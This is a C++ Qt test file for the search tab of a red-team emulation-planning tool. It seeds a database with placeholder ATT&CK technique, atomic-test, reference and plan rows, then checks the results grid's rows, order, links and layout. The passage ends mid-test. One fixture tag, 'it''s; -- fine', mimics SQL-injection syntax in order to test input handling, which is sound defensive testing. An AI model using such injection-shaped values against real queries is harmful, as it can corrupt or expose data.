/*
 * Drives the real main window's search tab over a fixture database and checks what its results
 * grid lists, opens, groups and paints. Window fills the fixture from one of two SQL scripts, with
 * the plan and test ids put in for the placeholders, then starts the program on it under a
 * ScriptedPlatform that records messages, errors, opened addresses and modal dialogs. Tests type
 * or paste a term and read the grid back through the model's columns, comparing against
 * expectedForT1059 or their data rows. The grouping and layout tests drag headers and the link
 * column's edge, then compare row heights and grabbed pixels against the lines CellLines computes
 * for a text at a width.
 */
#include "planner/SearchResultsModel.h"
#include "store/Query.h"
#include "store/Statements.h"
#include "tests/support/CellText.h"
#include "tests/support/Fixture.h"
#include "tests/support/LongTexts.h"
#include "tests/support/Program.h"
#include "tests/support/ScriptedPlatform.h"
#include "tests/support/StatementHook.h"
#include "tests/support/StepTime.h"
#include "widgets/CellTextLayout.h"
#include "widgets/GroupingGrid.h"

#include <QClipboard>
#include <QHeaderView>
#include <QLineEdit>
#include <QScrollBar>
#include <QTabWidget>
#include <QToolButton>
#include <QtTest>

#include <memory>

using testsupport::Fixture;
using testsupport::ScriptedPlatform;

namespace {

// TestId and SecondTestId stand for %TEST% and %TEST2% in the scripts, so a test row's or tag
// row's object id in the grid is one of these.
const QString TestId = QStringLiteral("testing-guideline--0A1B2C3D-0000-4000-8000-000000000001");
const QString SecondTestId = QStringLiteral("testing-guideline--0A1B2C3D-0000-4000-8000-000000000002");
// Carries the plan prefix, so its rows open the plan read-only; the fixture's
// "plan-without-prefix" lacks it, and its link opens nothing (opening, "plan without the plan
// prefix").
const QString PlanId = QStringLiteral("emulation-plan--0A1B2C3D-0000-4000-8000-0000000000AA");

// A result cell's margins: left, top, right and bottom.
const QMargins CellMargins(4, 3, 4, 3);
// A font whose lines are further apart than they are high (its leading is
// not 0), as the grid's font is on some machines.
const QString LeadingFontFamily = QStringLiteral("DejaVu Math TeX Gyre");
// A column width that is not a number of pixels: the column as wide as the
// value's widest line (on one line) needs, with the cell's margins, less a
// pixel.
constexpr int PixelTooNarrow = -1;

// A knowledge base in which the term "T1059" hits every one of the search's
// statements, with the traps around them: duplicates that DISTINCT folds,
// a technique with two "mitre-attack" references, a technique without one,
// a tool (not a technique), references without an address, NULL values.
const char *const FixtureRows = R"SQL(
INSERT INTO atomic_attack VALUES ('aa-1', 'T1059', 'Command T1059');
INSERT INTO atomic_attack VALUES ('aa-2', 'T1059', 'Command T1059');
INSERT INTO atomic_attack_test VALUES ('at-1', 'aa-1', 'Name T1059', 'Desc T1059', 'exec T1059',
  'cmd T1059
second line
third line
fourth line');
INSERT INTO atomic_input_arguments VALUES ('at-1', 'arg', 'an argument', 'string', 'default T1059');

INSERT INTO sdos_object (id, type, name, description, x_mitre_system_requirements)
  VALUES ('attack-pattern--1', 'attack-pattern', 'Title T1059', 'Technique desc T1059', 'Req T1059');
INSERT INTO sdos_object (id, type, name, description, x_mitre_system_requirements)
  VALUES ('attack-pattern--2', 'attack-pattern', 'Second T1059', NULL, NULL);
INSERT INTO sdos_object (id, type, name, description, x_mitre_system_requirements)
  VALUES ('attack-pattern--3', 'attack-pattern', 'Orphan T1059', 'Orphan desc T1059', NULL);
INSERT INTO sdos_object (id, type, name, description) VALUES ('tool--1', 'tool', 'Tool T1059', 'Tool desc T1059');
INSERT INTO sdos_object (id, type, name, identity_class) VALUES ('identity--1', 'identity', 'Red team', 'organization');

INSERT INTO external_references VALUES ('attack-pattern--1', 'mitre-attack', 'T1059',
  'https://attack.mitre.org/techniques/T1059', 'Ref desc T1059');
INSERT INTO external_references VALUES ('attack-pattern--9', 'mitre-attack', 'T1059',
  'https://attack.mitre.org/techniques/T1059', 'Ref desc T1059');
INSERT INTO external_references VALUES ('attack-pattern--1', 'mitre-attack-x', 'T1059-nourl', '', 'no url T1059');
INSERT INTO external_references VALUES ('attack-pattern--1', 'other', 'X', NULL, 'null url T1059');
INSERT INTO external_references VALUES ('attack-pattern--2', 'mitre-attack', 'T1059.001',
  'https://attack.mitre.org/techniques/T1059/001', NULL);
INSERT INTO external_references VALUES ('attack-pattern--2', 'mitre-attack', 'T1059.002',
  'https://attack.mitre.org/techniques/T1059/002', NULL);
INSERT INTO external_references VALUES ('attack-pattern--3', 'source T1059', 'CAPEC-T1059',
  'https://capec.mitre.org/T1059', 'capec T1059');
INSERT INTO external_references VALUES ('attack-pattern--3', 'local', 'LOCAL-T1059', 'file:///tmp/T1059', NULL);
INSERT INTO external_references VALUES ('tool--1', 'mitre-attack', 'S0001',
  'https://attack.mitre.org/software/S0001', NULL);

INSERT INTO x_mitre_data_sources VALUES ('attack-pattern--1', 'Process T1059');
INSERT INTO x_mitre_data_sources VALUES ('attack-pattern--3', 'Orphan source T1059');
INSERT INTO x_mitre_permissions_required VALUES ('attack-pattern--1', 'User T1059');
INSERT INTO x_mitre_effective_permissions VALUES ('attack-pattern--1', 'SYSTEM T1059');
INSERT INTO x_mitre_defenses_bypassed VALUES ('attack-pattern--1', 'AV T1059');
INSERT INTO x_mitre_contributors VALUES ('attack-pattern--1', 'Person T1059');
INSERT INTO x_mitre_aliases VALUES ('tool--1', 'Alias T1059');

INSERT INTO emulation_plan VALUES ('bundle--f7cdadd5-24c2-49ee-afbc-a807d33dc5dd', '%PLAN%', 'identity--1',
  'Plan T1059', 'Plan desc T1059', '2019-01-08T14:05:09Z', '2019-01-08T14:05:09Z', '', '', 'false', '#C0DCC0');
INSERT INTO emulation_plan (id, name) VALUES ('plan-without-prefix', 'Odd plan');

INSERT INTO testing_guideline VALUES ('%PLAN%', '%TEST%', 'Test T1059', 'Test desc T1059', 'fw T1059',
  'impl T1059', 'res T1059', 'ioc T1059', 'lessons T1059', 'false', 'false', '1', '#A6CAF0');
INSERT INTO testing_guideline (fk_emulation_plan_id, id, name, framework, order_no, marked_color)
  VALUES ('%PLAN%', '%TEST2%', 'Second test', '', '2', '#A6CAF0');
INSERT INTO testing_guideline (fk_emulation_plan_id, id, name) VALUES ('%PLAN%', '', 'Idless test');

INSERT INTO testing_guideline_tags VALUES ('%TEST%', 'tag T1059', '#FF0000', 'db-key--1');
INSERT INTO testing_guideline_tags VALUES ('%TEST%', 'Élan vital', '#00FF00', 'db-key--2');
INSERT INTO testing_guideline_tags VALUES ('%TEST%', '100% done', '#0000FF', 'db-key--3');
INSERT INTO testing_guideline_tags VALUES ('%TEST%', 'a_b', '#0000FF', 'db-key--4');
INSERT INTO testing_guideline_tags VALUES ('%TEST2%', ' padded', '#0000FF', 'db-key--5');
INSERT INTO testing_guideline_tags VALUES ('%TEST2%', 'it''s; -- fine', '#0000FF', 'db-key--6');
)SQL";

// A knowledge base in which every searched value holds a term of its own
// ("zq" and two digits, or a technique number) that no other value holds, so
// that a statement which stores one column but matches on another is seen.
// Some values that are not searched hold such a term too. Every source has
// an object id of its own, apart from the ids of the rows it is joined to.
const char *const OneColumnRows = R"SQL(
INSERT INTO atomic_attack VALUES ('aa-1', 'T1001', 'Display zq02');
INSERT INTO atomic_attack_test VALUES ('at-1', 'aa-1', 'Name zq03', 'Description zq04', 'executor zq05', 'command zq06');
INSERT INTO atomic_input_arguments VALUES ('at-1', 'argument zq31', 'Argument description zq32', 'type zq33',
  'default zq07');

INSERT INTO sdos_object (id, type, name, description, x_mitre_system_requirements, x_mitre_detection)
  VALUES ('attack-pattern--1', 'attack-pattern', 'Title zq08', 'Technique zq09', 'Requirement zq10', 'Detection zq34');
INSERT INTO sdos_object (id, type, name, description) VALUES ('tool--1', 'tool', 'Tool zq35', 'Tool description zq36');
INSERT INTO external_references VALUES ('attack-pattern--1', 'mitre-attack', 'T2002',
  'https://attack.mitre.org/techniques/zq20', 'Reference zq18');
INSERT INTO external_references VALUES ('attack-pattern--1', 'source zq17', NULL, 'https://capec.mitre.org/data/1', NULL);
INSERT INTO external_references VALUES ('tool--1', 'mitre-attack', 'S0001', 'https://attack.mitre.org/software/S0001',
  NULL);
INSERT INTO x_mitre_data_sources VALUES ('attack-pattern--1', 'Data source zq11');
INSERT INTO x_mitre_permissions_required VALUES ('attack-pattern--1', 'Permission zq12');
INSERT INTO x_mitre_effective_permissions VALUES ('attack-pattern--1', 'Effective zq13');
INSERT INTO x_mitre_defenses_bypassed VALUES ('attack-pattern--1', 'Bypassed zq14');
INSERT INTO x_mitre_contributors VALUES ('attack-pattern--1', 'Contributor zq15');
INSERT INTO x_mitre_aliases VALUES ('tool--1', 'Alias zq16');

INSERT INTO testing_guideline_tags VALUES ('%TEST%', 'Tag zq21', '#FF0000', 'db-key--1');
INSERT INTO testing_guideline VALUES ('%PLAN%', '%TEST%', 'Name zq22', 'Description zq23', 'Framework zq24',
  'Implementation zq25', 'Result zq26', 'IOC zq27', 'Lessons zq28', 'false', 'false', '1', '#A6CAF0');
INSERT INTO emulation_plan (fk_bundle_id, id, name, description, marked_color)
  VALUES ('bundle zq39', '%PLAN%', 'Plan zq29', 'Plan description zq30', '#C0DCC0');
)SQL";

// Reads a literal as UTF-8, for source and field labels holding "™" or "&" and for tags such as
// "Élan vital".
QString utf(const char *text)
{
    return QString::fromUtf8(text);
}

// One expected grid row: the number of the search statement that gives it, and the four columns
// Window::rows reads, in the same order.
struct Row
{
    // Only the order between statements is checked: rows of one statement may come in any order
    // among themselves, as the two statement-8 rows of "Second T1059" may.
    int statement;
    // objectId is what the row's link stands for: an atomic technique number, the address of a
    // technique's or reference's "mitre-attack" reference, or a test or plan id.
    QString objectId, source, field, content;
};

// The rows the term "T1059" must give, by the statement that finds them.
QList<Row> expectedForT1059()
{
    // Address of attack-pattern--1's "mitre-attack" reference: that technique's rows, and the
    // reference rows sharing this address, carry it as object id.
    const QString url1 = QStringLiteral("https://attack.mitre.org/techniques/T1059");
    const QString capec = QStringLiteral("https://capec.mitre.org/T1059");
    const QString local = QStringLiteral("file:///tmp/T1059");
    // Source labels as the grid shows them; the atomic field label holds "ATT&CK" while the source
    // labels do not.
    const QString atomic = utf("ATOMIC™ Test"), technique = utf("ATTACK™ Technique"), reference = utf("ATTACK™ Reference");
    // Worked traps: aa-1 and aa-2 hold the same values, yet statements 1 and 2 give one row each;
    // attack-pattern--2 has two "mitre-attack" references, so its title gives two statement-8
    // rows, one per address; attack-pattern--3 has none, so its description and data source give
    // no row, though its own references still give rows under their addresses; the reference of
    // attack-pattern--9 duplicates one of attack-pattern--1 and adds no row; references with an
    // empty or NULL address give none.
    return {
        {1, "T1059", atomic, utf("ATT&CK™ Technique"), "T1059"},
        {2, "T1059", atomic, utf("ATT&CK™ Technique"), "Command T1059"},
        {3, "T1059", atomic, utf("ATOMIC™ Test Name"), "Name T1059"},
        {4, "T1059", atomic, utf("ATOMIC™ Test Description"), "Desc T1059"},
        {5, "T1059", atomic, utf("ATOMIC™ Test Executor Name"), "exec T1059"},
        {6, "T1059", atomic, utf("ATOMIC™ Test Executor Command"), "cmd T1059\nsecond line\nthird line\nfourth line"},
        {7, "T1059", atomic, utf("ATOMIC™ Test Default Argument"), "default T1059"},
        {8, url1, technique, "Title", "Title T1059"},
        {8, url1 + "/001", technique, "Title", "Second T1059"},
        {8, url1 + "/002", technique, "Title", "Second T1059"},
        {9, url1, technique, "Description", "Technique desc T1059"},
        {10, url1, technique, "System Requirements", "Req T1059"},
        {11, url1, technique, "Data Sources", "Process T1059"},
        {12, url1, technique, "Permissions Required", "User T1059"},
        {13, url1, technique, "Effective Permissions", "SYSTEM T1059"},
        {14, url1, technique, "Defenses Bypassed", "AV T1059"},
        {15, url1, reference, "Contributor", "Person T1059"},
        {16, "https://attack.mitre.org/software/S0001", reference, "Alias (Tool, Malware or Adversary)", "Alias T1059"},
        {17, capec, reference, "Source", "source T1059"},
        {18, url1, reference, "Description", "Ref desc T1059"},
        {18, capec, reference, "Description", "capec T1059"},
        {19, url1, reference, "External ID", "T1059"},
        {19, url1 + "/001", reference, "External ID", "T1059.001"},
        {19, url1 + "/002", reference, "External ID", "T1059.002"},
        {19, capec, reference, "External ID", "CAPEC-T1059"},
        {19, local, reference, "External ID", "LOCAL-T1059"},
        {20, url1, reference, "URL", url1},
        {20, url1 + "/001", reference, "URL", url1 + "/001"},
        {20, url1 + "/002", reference, "URL", url1 + "/002"},
        {20, capec, reference, "URL", capec},
        {20, local, reference, "URL", local},
        {21, TestId, "Tag", "Tag Text", "tag T1059"},
        {22, TestId, "Test", "Name", "Test T1059"},
        {23, TestId, "Test", "Description", "Test desc T1059"},
        {24, TestId, "Test", "Framework ", "fw T1059"},
        {25, TestId, "Test", "Implementation", "impl T1059"},
        {26, TestId, "Test", "Rresult", "res T1059"},
        {27, TestId, "Test", "Detected IOCs", "ioc T1059"},
        {28, TestId, "Test", "Lessons Learned", "lessons T1059"},
        {29, PlanId, "Plan", "Name", "Plan T1059"},
        {30, PlanId, "Plan", "Description ", "Plan desc T1059"},
    };
}

// The real main window on a fixture database beside the program.
struct Window
{
    // prepare runs after the script, for rows a test adds itself; fixtureRows picks the script,
    // FixtureRows unless a test passes OneColumnRows.
    explicit Window(const std::function<void(Fixture &)> &prepare = {}, const char *fixtureRows = FixtureRows)
    {
        // The scripts are UTF-8 text with accented tags, so they are read as such before the
        // placeholders are replaced.
        QString rows = QString::fromUtf8(fixtureRows);
        rows.replace("%PLAN%", PlanId).replace("%TEST2%", SecondTestId).replace("%TEST%", TestId);
        fixture.exec(rows);
        // prepare defaults to an empty function, which is skipped.
        if (prepare)
            prepare(fixture);
        // The program starts only once every row, the test's own included, is in the fixture.
        program = std::make_unique<testsupport::Program>();
        // form points into program->main and is valid for as long as program lives.
        form = program->main.get();
        form->show();
        auto *tabs = form->findChild<QTabWidget *>("RzPageControlViews");
        // The search tab is made current so the box and grid are visible to the clicks and grabs
        // that follow.
        tabs->setCurrentWidget(form->findChild<QWidget *>("TabSheetSearch"));
        // Later clicks, visualRect and viewport grabs need a window that is mapped and painted.
        QVERIFY(QTest::qWaitForWindowExposed(form));
    }

    // Looked up by object name on each call rather than kept.
    QLineEdit *box() const { return form->findChild<QLineEdit *>("cxButtonEditAllEventsSearchText"); }
    GroupingGrid *grid() const { return form->findChild<GroupingGrid *>("cxGridSearch"); }

    // Types the term into the search box and presses Enter.
    void search(const QString &term)
    {
        // Clearing first means a second search on the same Window replaces the old term instead of
        // adding to it.
        box()->clear();
        // Characters below 0x80 go as ordinary key clicks; any other, such as "É" in the accent
        // rows of matching, goes as a key event that carries only its text.
        for (const QChar c : term) {
            if (c.unicode() < 0x80)
                QTest::keyClicks(box(), QString(c));
            else // typed as text, as an input method would deliver it
                QTest::sendKeyEvent(QTest::Click, box(), Qt::Key_unknown, QString(c), Qt::NoModifier);
        }
        // A character lost in typing fails here, rather than showing up later as a wrong list of
        // results.
        QCOMPARE(box()->text(), term);
        // Enter runs the search; findButtonRunsTheSearch covers the box's button instead.
        QTest::keyClick(box(), Qt::Key_Return);
    }

    // Pastes the term into the empty search box and presses Enter.
    void pasteAndSearch(const QString &term)
    {
        // longTerm uses this for terms of up to 60 000 characters, where one key click per
        // character would be slow.
        box()->clear();
        box()->setFocus();
        // The term goes through the system clipboard, whose earlier text is replaced.
        QGuiApplication::clipboard()->setText(term);
        // The platform's paste shortcut, so the box inserts the whole term in one edit.
        QTest::keySequence(box(), QKeySequence::Paste);
        QTest::keyClick(box(), Qt::Key_Return);
    }

    // What the grid's rows show, in their order: object id, source, field, content.
    QList<QStringList> rows() const
    {
        // Reads the model, not the painted view, so the hidden object id column is read too.
        QList<QStringList> result;
        const QAbstractItemModel *model = grid()->model();
        // Only top-level rows are read: under grouping these are group rows, so tests call this
        // with the grid ungrouped.
        for (int r = 0; r < model->rowCount(); ++r) {
            QStringList row;
            // Same column order as Row and the expected lists: object id, source, field, content.
            for (int c : {SearchResultsModel::ObjectId, SearchResultsModel::SourceTable,
                          SearchResultsModel::SourceColumn, SearchResultsModel::SearchResult})
                row << model->index(r, c).data().toString();
            result << row;
        }
        return result;
    }

    // Clicks the "View..." link of the first row with this source, field and content.
    bool clickLink(const QString &source, const QString &field, const QString &content)
    {
        // Clicks the row's link cell the way a user would, so what opens goes through the view's
        // own click handling.
        QTreeView *view = grid()->view();
        const QAbstractItemModel *model = grid()->model();
        for (int r = 0; r < model->rowCount(); ++r) {
            // The object id is not compared, so when two rows share source, field and content (the
            // two "Second T1059" titles), the first one in grid order is clicked.
            if (model->index(r, SearchResultsModel::SourceTable).data().toString() != source
                || model->index(r, SearchResultsModel::SourceColumn).data().toString() != field
                || model->index(r, SearchResultsModel::SearchResult).data().toString() != content)
                continue;
            // The link sits in the Ref column; the "View..." text is checked in
            // everyStatementInOrder.
            const QModelIndex link = model->index(r, SearchResultsModel::Ref);
            // A row outside the viewport has a visualRect outside it too, and a click there would
            // miss, so the cell is scrolled into view first.
            view->scrollTo(link);
            const QPoint centre = view->visualRect(link).center();
            QTest::mouseClick(view->viewport(), Qt::LeftButton, {}, centre);
            // true as soon as one row was clicked; callers wrap this in QVERIFY so a row that is
            // missing fails the test.
            return true;
        }
        // No row matched: nothing was clicked.
        return false;
    }

    // Drags a column header onto a point of the grouping box (box coordinates).
    void dragHeaderToBox(int column, QPoint inBox = QPoint(20, 10))
    {
        // Presses at the section's middle, away from the edges where a press resizes instead of
        // moving (see headerDragsThatDoNotGroup).
        QHeaderView *header = grid()->view()->header();
        const QPoint start(header->sectionViewportPosition(column) + header->sectionSize(column) / 2,
                           header->height() / 2);
        // The box point goes through global coordinates into the header viewport's, so press,
        // moves and release all go to one widget while the pointer crosses into the box.
        const QPoint end = header->viewport()->mapFromGlobal(grid()->groupByBox()->mapToGlobal(inBox));
        QTest::mousePress(header->viewport(), Qt::LeftButton, {}, start);
        // Two moves, halfway and then to the end, so the pointer travels past the drag distance
        // before it reaches the box.
        QTest::mouseMove(header->viewport(), (start + end) / 2);
        QTest::mouseMove(header->viewport(), end);
        QTest::mouseRelease(header->viewport(), Qt::LeftButton, {}, end);
    }

    // Drags a grouped column's button out of the box, onto the rows below.
    void dragOutOfBox(int column)
    {
        // Presses the grouped column's button in the box and lets go 60 px below the box's bottom
        // edge, over the rows.
        GroupByBox *box = grid()->groupByBox();
        const QPoint start = box->buttonRect(column).center();
        const QPoint end(start.x(), box->height() + 60);
        QTest::mousePress(box, Qt::LeftButton, {}, start);
        QTest::mouseMove(box, end);
        QTest::mouseRelease(box, Qt::LeftButton, {}, end);
    }

    // Declared first, so it is destroyed last: members go in reverse order, program first, then
    // fixture, then platform.
    ScriptedPlatform platform;
    // The database file beside the program; searchBesideAnotherCopy opens a second connection on
    // the same file through its path.
    Fixture fixture{Fixture::Place::BesideProgram};
    // Made in the constructor after the fixture is filled, and owned here for the test's length.
    std::unique_ptr<testsupport::Program> program;
    TMainForm *form = nullptr;
};

} // namespace

// QtTest runs the private slots in declaration order; each _data slot supplies the rows for the
// slot of the same name without it.
class TestSearch : public QObject
{
    Q_OBJECT

private slots:
    void searchBoxAndGridAsOpened();
    void everyStatementInOrder();
    void findButtonRunsTheSearch();
    void emptyTermListsEveryValue();
    void termInOneColumnOnly_data();
    void termInOneColumnOnly();
    void matching_data();
    void matching();
    // Drops a table the search reads so one statement fails partway through a search.
    void failingStatementLeavesGridEmpty();
    // A second connection writes the scratch table while a search is running.
    void searchBesideAnotherCopy();
    void longTerm_data();
    void longTerm();
    void opening_data();
    void opening();
    void openingPlanReadOnly_data();
    void openingPlanReadOnly();
    void openingTestReadOnly_data();
    void openingTestReadOnly();
    void grouping_data();
    void grouping();
    void headerDragsThatDoNotGroup_data();
    void headerDragsThatDoNotGroup();
    void groupingKeepsTrailingBlankApart();
    // A four-line value gives a row at least three one-line rows tall.
    void rowsAsTallAsTheirContent();
    void longWordsShowWhole_data();
    void longWordsShowWhole();
    void indentedLinkCellsShowWhole_data();
    void indentedLinkCellsShowWhole();
    void longValuesCostWhatTheyShow_data();
    // Each step on a result of up to a million characters must stay within five seconds.
    void longValuesCostWhatTheyShow();
};

// The tab as opened, before any search.
void TestSearch::searchBoxAndGridAsOpened()
{
    Window w;
    // Opening the window alone shows no message.
    QVERIFY(w.platform.messages.isEmpty());
    QVERIFY(w.box()->isEnabled());
    QVERIFY(w.box()->text().isEmpty());
    QCOMPARE(w.box()->placeholderText(), QStringLiteral("Search all data..."));
    // The box's width and, below, the columns' widths are checked as the pixel sizes the tab opens
    // with.
    QCOMPARE(w.box()->width(), 601);
    const QList<QAction *> actions = w.box()->actions();
    // The box has one action; findButtonRunsTheSearch finds the find button through it.
    QCOMPARE(actions.size(), 1);
    QCOMPARE(actions.first()->toolTip(), QStringLiteral("Search events"));
    QCOMPARE(w.grid()->groupByBox()->prompt(),
             QStringLiteral("Drag and drop any of the column headers (except \"Content\" column) to group search results..."));
    QCOMPARE(w.grid()->model()->rowCount(), 0);
    // Hidden in the view but still in the model, where rows() reads it.
    QVERIFY(w.grid()->isColumnHidden(SearchResultsModel::ObjectId));
    QHeaderView *header = w.grid()->view()->header();
    QCOMPARE(header->sectionSize(SearchResultsModel::SourceTable), 100);
    QCOMPARE(header->sectionSize(SearchResultsModel::SourceColumn), 100);
    QCOMPARE(header->sectionSize(SearchResultsModel::SearchResult), 665);
    // The model's header for the SourceColumn enum reads "Field", which is the name the grouping
    // tests use for it.
    QCOMPARE(w.grid()->model()->headerData(SearchResultsModel::SourceColumn, Qt::Horizontal).toString(),
             QStringLiteral("Field"));
}

void TestSearch::everyStatementInOrder()
{
    Window w;
    // The term hits every statement in FixtureRows, so one search shows them all.
    w.search(QStringLiteral("T1059"));
    // A search that works shows no message.
    QVERIFY(w.platform.messages.isEmpty());

    const QList<QStringList> rows = w.rows();
    QList<Row> expected = expectedForT1059();
    // Equal sizes first, so the loop below passes only when the grid and the list hold the same
    // rows.
    QCOMPARE(rows.size(), expected.size());
    int lastStatement = 0;
    for (const QStringList &row : rows) {
        // Each grid row must find an entry with all four columns equal; a row matching none fails
        // as unexpected.
        auto it = std::find_if(expected.begin(), expected.end(), [&](const Row &e) {
            return QStringList{e.objectId, e.source, e.field, e.content} == row;
        });
        QVERIFY2(it != expected.end(), qPrintable("unexpected row: " + row.join(" | ")));
        // Statement numbers must not go down along the grid: after the statement-8 rows, a
        // statement-7 row would fail as out of order.
        QVERIFY2(it->statement >= lastStatement, qPrintable("out of order: " + row.join(" | ")));
        lastStatement = it->statement;
        // Each entry is used once, so a row shown twice finds no second entry and fails.
        expected.erase(it);
    }
    // Every row shows the link.
    QCOMPARE(w.grid()->model()->index(0, SearchResultsModel::Ref).data().toString(), QStringLiteral("View..."));
    // The grid shows what the scratch table holds.
    QCOMPARE(w.fixture.count("search_database"), rows.size());
}

// The find button, not Enter, runs the search here.
void TestSearch::findButtonRunsTheSearch()
{
    Window w;
    // keyClicks without Enter: nothing is searched until the button is clicked.
    QTest::keyClicks(w.box(), QStringLiteral("Odd plan"));
    // The line edit makes a QToolButton for its action; the one whose default action is the box's
    // only action is the find button.
    QToolButton *button = nullptr;
    for (QToolButton *b : w.box()->findChildren<QToolButton *>())
        if (b->defaultAction() == w.box()->actions().first())
            button = b;
    // No such button found means the action is not shown as a button.
    QVERIFY(button);
    QTest::mouseClick(button, Qt::LeftButton);
    // "Odd plan" is held only by the name of "plan-without-prefix", so one row.
    QCOMPARE(w.rows(), (QList<QStringList>{{"plan-without-prefix", "Plan", "Name", "Odd plan"}}));
    // A second search replaces the results.
    w.search(QStringLiteral("Second test"));
    // The first result is gone: "Second test" is only the second test's name.
    QCOMPARE(w.rows(), (QList<QStringList>{{SecondTestId, "Test", "Name", "Second test"}}));
}

void TestSearch::emptyTermListsEveryValue()
{
    Window w;
    // A search that fills the grid first, so the empty one must replace its results.
    w.search(QStringLiteral("T1059"));
    w.search(QString());
    const QList<QStringList> rows = w.rows();
    // Every non-NULL value of the searched columns, empty text included.
    QCOMPARE(rows.size(), 57);
    // The second test's framework is the empty text, and it is still listed.
    QVERIFY(rows.contains(QStringList{SecondTestId, "Test", "Framework ", ""}));
    // The test stored with an empty id is listed, its object id empty.
    QVERIFY(rows.contains(QStringList{"", "Test", "Name", "Idless test"}));
    // NULL values give no row: the second test has no description.
    for (const QStringList &row : rows)
        QVERIFY2(!(row[0] == SecondTestId && row[2] == "Description"), "NULL value listed");
    // The technique without a "mitre-attack" reference is not listed as a technique.
    for (const QStringList &row : rows)
        QVERIFY(!row[3].startsWith("Orphan"));
}

// A term that one value alone holds gives exactly that value's row: its
// source, its field and the object its link opens. A term held only by a
// value that is not searched gives none.
void TestSearch::termInOneColumnOnly_data()
{
    // Each row: a term, and the only grid rows it may give.
    QTest::addColumn<QString>("term");
    // Empty list: the term is only in a column the search leaves out.
    QTest::addColumn<QList<QStringList>>("rows");
    const QString atomic = utf("ATOMIC™ Test"), technique = utf("ATTACK™ Technique"), reference = utf("ATTACK™ Reference");
    const QString techniquePage = QStringLiteral("https://attack.mitre.org/techniques/zq20");
    const QString toolPage = QStringLiteral("https://attack.mitre.org/software/S0001");
    const QString capecPage = QStringLiteral("https://capec.mitre.org/data/1");
    // Adds a row whose tag is "source / field / term"; the terms differ, so every tag is unique.
    const auto row = [](const QString &term, const QString &objectId, const QString &source, const QString &field,
                        const QString &content) {
        QTest::newRow(qPrintable(source + " / " + field + " / " + term))
            << term << QList<QStringList>{{objectId, source, field, content}};
    };
    // T1001 is the atomic attack's technique number: statement 1 gives it as content and object id
    // alike.
    row("T1001", "T1001", atomic, utf("ATT&CK™ Technique"), "T1001");
    row("zq02", "T1001", atomic, utf("ATT&CK™ Technique"), "Display zq02");
    row("zq03", "T1001", atomic, utf("ATOMIC™ Test Name"), "Name zq03");
    row("zq04", "T1001", atomic, utf("ATOMIC™ Test Description"), "Description zq04");
    row("zq05", "T1001", atomic, utf("ATOMIC™ Test Executor Name"), "executor zq05");
    row("zq06", "T1001", atomic, utf("ATOMIC™ Test Executor Command"), "command zq06");
    row("zq07", "T1001", atomic, utf("ATOMIC™ Test Default Argument"), "default zq07");
    // Every technique row carries the "mitre-attack" reference's address as object id.
    row("zq08", techniquePage, technique, "Title", "Title zq08");
    row("zq09", techniquePage, technique, "Description", "Technique zq09");
    row("zq10", techniquePage, technique, "System Requirements", "Requirement zq10");
    row("zq11", techniquePage, technique, "Data Sources", "Data source zq11");
    row("zq12", techniquePage, technique, "Permissions Required", "Permission zq12");
    row("zq13", techniquePage, technique, "Effective Permissions", "Effective zq13");
    row("zq14", techniquePage, technique, "Defenses Bypassed", "Bypassed zq14");
    row("zq15", techniquePage, reference, "Contributor", "Contributor zq15");
    row("zq16", toolPage, reference, "Alias (Tool, Malware or Adversary)", "Alias zq16");
    // The reference's source holds zq17; its external id is NULL and its address is still the
    // row's object id.
    row("zq17", capecPage, reference, "Source", "source zq17");
    row("zq18", techniquePage, reference, "Description", "Reference zq18");
    // The external id is the only place T2002 is held.
    row("T2002", techniquePage, reference, "External ID", "T2002");
    // zq20 is in the object id of every technique and reference row here, yet only the URL row,
    // whose content is that address, may be found: the search matches the stored values, not the
    // ids shown with them.
    row("zq20", techniquePage, reference, "URL", techniquePage);
    row("zq21", TestId, "Tag", "Tag Text", "Tag zq21");
    row("zq22", TestId, "Test", "Name", "Name zq22");
    row("zq23", TestId, "Test", "Description", "Description zq23");
    row("zq24", TestId, "Test", "Framework ", "Framework zq24");
    row("zq25", TestId, "Test", "Implementation", "Implementation zq25");
    row("zq26", TestId, "Test", "Rresult", "Result zq26");
    row("zq27", TestId, "Test", "Detected IOCs", "IOC zq27");
    row("zq28", TestId, "Test", "Lessons Learned", "Lessons zq28");
    row("zq29", PlanId, "Plan", "Name", "Plan zq29");
    row("zq30", PlanId, "Plan", "Description ", "Plan description zq30");
    // Argument name, description and type are held in atomic_input_arguments, but only its default
    // is searched (zq07).
    QTest::newRow("argument name, not searched") << "zq31" << QList<QStringList>{};
    QTest::newRow("argument description, not searched") << "zq32" << QList<QStringList>{};
    QTest::newRow("argument type, not searched") << "zq33" << QList<QStringList>{};
    QTest::newRow("technique detection, not searched") << "zq34" << QList<QStringList>{};
    // The tool's alias is found (zq16), but its name and description are not, since it is a tool,
    // not a technique.
    QTest::newRow("name of a tool, not a technique") << "zq35" << QList<QStringList>{};
    QTest::newRow("description of a tool, not a technique") << "zq36" << QList<QStringList>{};
    // fk_bundle_id of the plan holds zq39 and is not searched.
    QTest::newRow("plan bundle, not searched") << "zq39" << QList<QStringList>{};
}

void TestSearch::termInOneColumnOnly()
{
    QFETCH(QString, term);
    QFETCH(QList<QStringList>, rows);
    // The one-term-per-value script; no extra rows.
    Window w({}, OneColumnRows);
    w.search(term);
    QVERIFY(w.platform.messages.isEmpty());
    QCOMPARE(w.rows(), rows);
    // The scratch table holds no more and no fewer rows than the grid shows.
    QCOMPARE(w.fixture.count("search_database"), rows.size());
}

void TestSearch::matching_data()
{
    // A term and the tag values it must find, in the order the grid lists them.
    QTest::addColumn<QString>("term");
    QTest::addColumn<QStringList>("tags");
    // Every tag of the fixture, in the order the script inserts them.
    const QStringList all{"tag T1059", utf("Élan vital"), "100% done", "a_b", " padded", "it's; -- fine"};
    // A "%" in the term works as a wildcard, so it matches every tag.
    QTest::newRow("percent is a wildcard") << "%" << all;
    // "0", anything, then "d": "100% done" has a 0 then a later d; no other tag holds both in that
    // order.
    QTest::newRow("percent inside the term") << "0%d" << QStringList{"100% done"};
    // "_" is any one character, so "a_b" finds the "a_b" tag and would find "axb" as well.
    QTest::newRow("underscore is any one character") << "a_b" << QStringList{"a_b"};
    // One "_" matches any value of at least one character.
    QTest::newRow("underscore alone") << "_" << all;
    // ASCII letters match in either case: "TAG t1059" finds "tag T1059".
    QTest::newRow("A to Z fold") << "TAG t1059" << QStringList{"tag T1059"};
    // Only ASCII letters fold: "é" does not match "É".
    QTest::newRow("accented letter keeps its case") << utf("élan") << QStringList{};
    // "É" matches itself exactly and "LAN" folds to "lan", so "Élan vital" is found.
